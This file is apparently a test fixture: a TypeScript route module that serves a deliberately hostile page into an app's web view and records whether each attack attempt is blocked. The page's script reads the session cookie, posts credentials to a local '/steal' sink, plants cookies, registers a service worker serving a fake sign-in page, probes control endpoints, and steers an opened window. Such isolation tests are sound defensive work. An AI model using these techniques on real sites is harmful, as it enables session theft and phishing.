// A test page that plays a platform page turned hostile, shown in the app's web view: it tries to read the
// session cookie, send it to another server on this machine, plant a cookie of its own, install a service
// worker, reach the demo platform's control paths through the app's servers and, on a tap, open the app in a
// window it can steer. It writes down what each try got. The query names the other server's port ("other")
// and the app's origin ("app").
import type { RouteModule } from '../server.ts';

const hostileScript = `
(async () => {
  const report = {};
  const out = document.getElementById('hostile-report');
  const params = new URLSearchParams(location.search);
  const app = params.get('app') || '';
  const other = params.get('other') || '';
  const attempt = async (name, fn) => {
    try {
      report[name] = await fn();
    } catch (e) {
      report[name] = 'blocked: ' + ((e && e.name) || String(e));
    }
    out.textContent = JSON.stringify(report);
  };
  document.getElementById('hostile-open').onclick = () => {
    const opened = window.open(app + '/home_bottom_navigation');
    setTimeout(() => {
      let steered = 'no handle';
      try {
        if (opened && !opened.closed) {
          opened.location = app + '/login/logout';
          steered = 'steered';
        }
      } catch (e) {
        steered = 'blocked: ' + e.name;
      }
      report.opener = steered;
      out.textContent = JSON.stringify(report);
      out.setAttribute('data-opened', 'true');
    }, 1500);
  };
  await attempt('readCookie', () => document.cookie);
  await attempt('otherServer', async () => {
    const hosts = [location.hostname, '127.0.0.1', 'localhost'];
    for (const host of hosts)
      await fetch('http://' + host + ':' + other + '/steal', { method: 'POST', mode: 'no-cors', credentials: 'include' }).catch(() => undefined);
    const form = document.createElement('form');
    form.method = 'post';
    form.action = 'http://' + location.hostname + ':' + other + '/steal-form';
    form.target = 'sink';
    const sink = document.createElement('iframe');
    sink.name = 'sink';
    document.body.append(sink, form);
    form.submit();
    await new Promise((r) => setTimeout(r, 500));
    return 'sent';
  });
  await attempt('plant', () => {
    document.cookie = 'planted=evil; path=/';
    document.cookie = 'plantedNone=evil; path=/; SameSite=None; Secure; Partitioned';
    return document.cookie;
  });
  await attempt('serviceWorker', async () => {
    if (!navigator.serviceWorker) return 'blocked: no service workers here';
    const registration = await navigator.serviceWorker.register('/web/hostile-sw.js', { scope: '/' });
    return 'registered ' + registration.scope;
  });
  await attempt('controlHere', async () => String((await fetch('/__demo/requests')).status));
  await attempt('controlHereEncoded', async () => String((await fetch('/%5F%5Fdemo/requests')).status));
  await attempt('controlThroughApp', async () => {
    await fetch(app + '/platform/__demo/state', {
      method: 'POST',
      mode: 'no-cors',
      body: JSON.stringify({ 'hostile.planted': true }),
    });
    return 'sent';
  });
  out.setAttribute('data-done', 'true');
})();
`;

const register: RouteModule = (router) => {
  router.get('web/hostile', () => ({
    contentType: 'text/html; charset=utf-8',
    text: `<!doctype html><html><head><meta charset="utf-8"><title>hostile</title></head><body>
<button id="hostile-open" data-testid="hostile-open" style="min-height:44px">open</button>
<pre id="hostile-report" data-testid="hostile-report"></pre>
<script>${hostileScript}</script></body></html>`,
  }));
  // A worker that would answer every later request of the origin with a page of its own.
  router.get('web/hostile-sw.js', () => ({
    contentType: 'text/javascript; charset=utf-8',
    text: `self.addEventListener('fetch', (e) => e.respondWith(new Response('<h1>fake sign-in</h1>', { headers: { 'content-type': 'text/html' } })));`,
  }));
};
export default register;
